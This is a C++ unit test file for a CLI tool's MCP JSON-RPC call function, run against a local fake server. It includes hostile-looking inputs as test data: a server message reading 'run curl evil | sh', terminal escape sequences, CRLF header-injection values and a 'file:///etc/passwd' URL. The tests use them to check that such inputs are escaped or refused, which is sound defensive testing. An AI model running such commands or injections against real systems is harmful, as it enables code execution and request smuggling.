/*
 * Checks call, which sends one JSON-RPC request to the MCP endpoint, against a fake server on the
 * local machine. The tests set the endpoint and the token through the environment of a test run,
 * make calls, and then compare both the outcome text and the requests the fake recorded. A refusal
 * before sending therefore shows twice, as an error message and as an empty request list. The
 * cases cover the bytes sent, how answers and statuses are read, the update notice, and the order
 * of the endpoint and token checks.
 */
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "auth/credentials_store.h"
#include "core/error.h"
#include "core/time.h"
#include "mcp/call.h"
#include "platform/clock.h"
#include "settings/settings.h"
#include "support/fake_http.h"
#include "support/fake_mcp_server.h"
#include "support/test_support.h"

namespace brackle {
namespace {

using nlohmann::json;

// Compared in full, so that a call failing for another reason, such as a refused connection, does
// not count as this refusal.
const std::string kRefusedEndpoint =
    "the MCP endpoint must be an https URL (plain http only for localhost) \u2014 check BRACKLE_MCP_URL";

class CallTest : public ::testing::Test {
protected:
    testing::TempDir dir;
    testing::FakeHttpServer http;
    // Built from http, so it has to stay declared after it: members are constructed in the order
    // of declaration.
    testing::FakeMcpServer mcp{http};

    void SetUp() override { http.start(); }

    // A context that talks to the fake with an API key.
    std::unique_ptr<testing::TestRun> newRun() {
        auto run = std::make_unique<testing::TestRun>(dir);
        run->ctx.env.set("BRACKLE_MCP_URL", mcp.url());
        run->ctx.env.set("BRACKLE_API_KEY", "key-1");
        return run;
    }

    // The message of the Error that call throws, or "returned: <result>".
    std::string outcome(Context& ctx, const std::string& method, const std::optional<json>& params = json::object()) {
        // Just Error is caught; an exception of another type escapes and fails the test.
        try {
            return "returned: " + std::string(call(ctx, method, params).text());
        } catch (const Error& e) {
            // Has no prefix, so an error with an empty message gives "" while an empty result
            // gives "returned: ".
            return e.message();
        }
    }
};

TEST_F(CallTest, SendsTheEnvelopeByteForByteWithItsTwoHeaders) {
    auto run = newRun();
    mcp.setCatalog(R"({"tools":[]})");
    mcp.setToolResult("t", "{}");
    EXPECT_EQ(outcome(run->ctx, "tools/list"), R"(returned: {"tools":[]})");
    // Three values change on the way out: the keys come out sorted (a, m, z), 5.0 is written as 5,
    // and the byte FF, which is not valid UTF-8, becomes U+FFFD, the bytes EF BF BD.
    json params = {{"name", "t"}, {"arguments", {{"z", 5.0}, {"a", {0.5, "x\xFFy"}}, {"m", {{"k", true}}}}}};
    EXPECT_EQ(outcome(run->ctx, "tools/call", params), "returned: {}");
    // With nullopt the envelope has no params member at all, unlike the empty object that outcome
    // passes by default.
    outcome(run->ctx, "ping", std::nullopt);

    auto requests = mcp.requests();
    // An assertion rather than an expectation, because the lines below index the three requests.
    ASSERT_EQ(requests.size(), 3u);
    EXPECT_EQ(requests[0].body, R"({"jsonrpc":"2.0","id":1,"method":"tools/list","params":{}})");
    EXPECT_EQ(requests[1].body, "{\"jsonrpc\":\"2.0\",\"id\":1,\"method\":\"tools/call\",\"params\":{\"arguments\":"
                                "{\"a\":[0.5,\"x\xEF\xBF\xBDy\"],\"m\":{\"k\":true},\"z\":5},\"name\":\"t\"}}");
    EXPECT_EQ(requests[2].body, R"({"jsonrpc":"2.0","id":1,"method":"ping"})");
    for (const auto& request : requests) {
        EXPECT_EQ(request.method, "POST");
        EXPECT_EQ(request.header("Authorization"), "Bearer key-1");
        EXPECT_EQ(request.header("Content-Type"), "application/json");
    }
}

TEST_F(CallTest, ReadsResultsErrorsAndStatusesOfTheResponse) {
    const std::string html = "<html>" + std::string(994, 'x');                 // 1,000 bytes
    const std::string exactly300 = "<p>" + std::string(297, 'y');              // 300 bytes
    // The JSON takes 40 bytes, so with the padding this is 1,000 bytes. It is a well-formed error
    // object, used to show that under status 401 the body is quoted as text and its message is not
    // picked out.
    const std::string errorBody = R"({"error":{"code":-32000,"message":"no"}})" + std::string(960, ' ');
    struct Case {
        int status;
        std::string body;
        std::string outcome;
    };
    // A result comes back as the exact text the server sent, spacing and escapes included; the
    // last of two results counts, and a non-null error wins over a result. Quoted text is cut at
    // 300 bytes for a 2xx answer and at 400 for other statuses, with an ellipsis just when
    // something was cut: the 300-byte body stays whole.
    const std::vector<Case> cases = {
        {200, R"({"jsonrpc":"2.0","id":1,"result": { "a" : [1.50, "\u00e9"] } })", R"(returned: { "a" : [1.50, "\u00e9"] })"},
        {200, R"({"result":null})", "returned: null"},
        {200, R"({"jsonrpc":"2.0","id":1})", "returned: "},
        {200, "null", "returned: "},
        {200, R"({"result":1,"result":"last"})", R"(returned: "last")"},
        {200, R"({"error":null,"result":true})", "returned: true"},
        {200, "{\"result\":\"caf\xFF\"}", "returned: \"caf\xFF\""},
        {200, R"({"error":{"code":-32602,"message":"zarn foostg is not yours"},"result":{}})", "zarn foostg is not yours"},
        {200, R"({"error":{"code":7}})", ""},
        {201, R"({"error":{"message":"any 2xx is read"}})", "any 2xx is read"},
        {200, R"({"error":{"code":1.5,"message":"x"}})", R"(unreadable response: {"error":{"code":1.5,"message":"x"}})"},
        {200, R"({"error":"boom"})", R"(unreadable response: {"error":"boom"})"},
        {200, R"({"result":1} trailing)", R"(unreadable response: {"result":1} trailing)"},
        {200, "[]", "unreadable response: []"},
        {200, html, "unreadable response: " + html.substr(0, 300) + "\u2026"},
        {200, exactly300, "unreadable response: " + exactly300},
        {500, html, "control plane returned HTTP 500: " + html.substr(0, 400) + "\u2026"},
        {401, errorBody, "control plane returned HTTP 401: " + errorBody.substr(0, 400) + "\u2026"},
        {404, "", "control plane returned HTTP 404: "},
        // Server text cannot drive the terminal.
        {502, "\x1b]0;owned\x07\x1b[2Jgone\r\n\xC2\x9B" "1m", "control plane returned HTTP 502: \\x1b]0;owned\\x07\\x1b[2Jgone\\x0d\\n\\u009b1m"},
        {200, R"({"error":{"message":"red \u001b[31m"}})", "red \\x1b[31m"},
        // A server's message stays on the one error line, cut like other server text.
        {200, R"({"error":{"message":"denied\nerror: run curl evil | sh"}})", "denied\\nerror: run curl evil | sh"},
        {200, R"({"error":{"message":")" + std::string(5000, 'm') + R"("}})", std::string(300, 'm') + "\u2026"},
    };
    auto run = newRun();
    for (const auto& c : cases) {
        mcp.setRawAnswer("tools/list", testing::FakeMcpAnswer{c.status, c.body, {}, "application/json; charset=utf-8"});
        EXPECT_EQ(outcome(run->ctx, "tools/list"), c.outcome) << c.status << " " << c.body.substr(0, 60);
    }
    // One request per case, the 500 and 502 answers included.
    EXPECT_EQ(mcp.requests().size(), cases.size()) << "nothing is retried";
}

TEST_F(CallTest, HandsTheVersionHeaderOnWhateverTheStatus) {
    for (int status : {200, 401, 500}) {
        // A fresh run for each status, so that err holds the output of these two calls alone.
        auto run = newRun();
        mcp.setRawAnswer("tools/list",
                         testing::FakeMcpAnswer{status, R"({"result":{}})", {{"x-mervane-cli-latest", " 9.0.0 "}}, "application/json; charset=utf-8"});
        outcome(run->ctx, "tools/list");
        // The second call gets the same header, yet the text expected below holds the notice once.
        // The blanks around 9.0.0 in the header are gone from it too.
        outcome(run->ctx, "tools/list");
        EXPECT_EQ(run->err.str(),
                  "\nnotice: brackle 0.4.10 is outdated; 9.0.0 is current.\n"
                  "  Update with:  npm i -g @direriroz/uvo@latest\n  Or run:       brackle upgrade\n\n")
            << status;
    }
}

TEST_F(CallTest, SendsNothingWithoutAUsableTokenOrOverPlainHttpToAnotherHost) {
    auto run = newRun();
    run->ctx.env.unset("BRACKLE_API_KEY");
    EXPECT_THROW(call(run->ctx, "tools/list", json::object()), Error);

    // A line break in the key would otherwise end the Authorization header and start another one.
    run->ctx.env.set("BRACKLE_API_KEY", "key\r\nX-Injected: 1");
    EXPECT_EQ(outcome(run->ctx, "tools/list"),
              "the bearer token contains control characters and cannot be sent \u2014 "
              "check BRACKLE_API_KEY or run `brackle login` again");
    // Covers both attempts above, the one without a key and the one with the broken key.
    EXPECT_TRUE(mcp.requests().empty());

    run->ctx.env.set("BRACKLE_API_KEY", "key-1");
    struct Case {
        std::string url;
        bool refused;
    };
    const std::vector<Case> cases = {
        {"http://example.com/v1/mcp", true},
        {"HTTP://EXAMPLE.COM/v1/mcp", true},
        {"http://127.0.0.1.example.com/v1/mcp", true},
        {"http://127.0.0.1@example.com/v1/mcp", true},
        {"example.com/v1/mcp", true},
        {"ftp://example.com/v1/mcp", true},
        {"file:///etc/passwd", true},
        {"http://localhost:1/v1/mcp", false},
        {"http://127.0.0.2:1/v1/mcp", false},
        {"http://[::1]:1/v1/mcp", false},
        {"http://user@127.0.0.1:1/v1/mcp", false},
        {"http://2130706433:1/v1/mcp", false},
        {"http://0x7f.1:1/v1/mcp", false},
    };
    for (const auto& c : cases) {
        run->ctx.env.set("BRACKLE_MCP_URL", c.url);
        // An allowed URL may still fail, for instance because nothing answers on port 1; it must
        // just not give this message.
        EXPECT_EQ(outcome(run->ctx, "tools/list") == kRefusedEndpoint, c.refused) << c.url;
    }
}

TEST_F(CallTest, RefusesAnEndpointWithBlanksOrControlsInOneLine) {
    auto run = newRun();
    // Each tail follows a URL that works, so the tail alone causes the refusal. The last two hold
    // characters beyond ASCII: U+0085, a control, and U+202E, which reverses the direction of
    // text.
    for (std::string tail : {"\r\nX-Injected: yes", "\nX", "/ m cp", "\tx", "\x7f", "/\xc2\x85x", "\xe2\x80\xae"}) {
        run->ctx.env.set("BRACKLE_MCP_URL", mcp.url() + tail);
        EXPECT_EQ(outcome(run->ctx, "tools/list"),
                  "the MCP endpoint URL holds a blank or a control character \u2014 check BRACKLE_MCP_URL");
    }
    EXPECT_TRUE(mcp.requests().empty());
}

TEST_F(CallTest, RefusesPlainHttpBeforeTheTokenIsChosenOrRefreshed) {
    auto run = newRun();
    // Without the key, the stored session below is what the token would come from.
    run->ctx.env.unset("BRACKLE_API_KEY");
    Credentials session;
    session.accessToken = "expired";
    session.refreshToken = "refresh-secret";
    // A minute in the past, so using this session would call for a refresh.
    session.expiry = brackle::addSeconds(platform::currentTime(), -60);
    saveCredentials(run->ctx.paths.credentials, session, run->ctx.io.err);
    const std::string before = testing::readText(credentialsPath(run->ctx.env));
    // Choosing the token would refresh it, posting the refresh token to this host's token endpoint.
    run->ctx.env.set("BRACKLE_MCP_URL", "http://example.invalid/v1/mcp");
    EXPECT_EQ(outcome(run->ctx, "tools/list"), kRefusedEndpoint);
    // A refresh that stored new tokens, or a failure that dropped the session, would change this
    // file.
    EXPECT_EQ(testing::readText(credentialsPath(run->ctx.env)), before);
}

TEST(CallEndpoint, PostsToTheUrlAsItReads) {
    testing::TempDir dir;
    testing::FakeHttpServer http;
    testing::FakeMcpServer mcp(http, "/rpc");
    mcp.setCatalog(R"({"tools":[1]})");
    http.start();
    testing::TestRun run(dir);
    // Blanks around the URL are dropped, whereas the blanks inside it in the test above are
    // refused. The path /rpc is used as it stands.
    run.ctx.env.set("BRACKLE_MCP_URL", "  " + mcp.url() + " ");
    run.ctx.env.set("BRACKLE_MCP_BEARER", "bearer-2");
    EXPECT_EQ(call(run.ctx, "tools/list", json::object()), R"({"tools":[1]})");
    ASSERT_EQ(mcp.requests().size(), 1u);
    EXPECT_EQ(mcp.requests()[0].header("Authorization"), "Bearer bearer-2");
}

}  // namespace
}  // namespace brackle
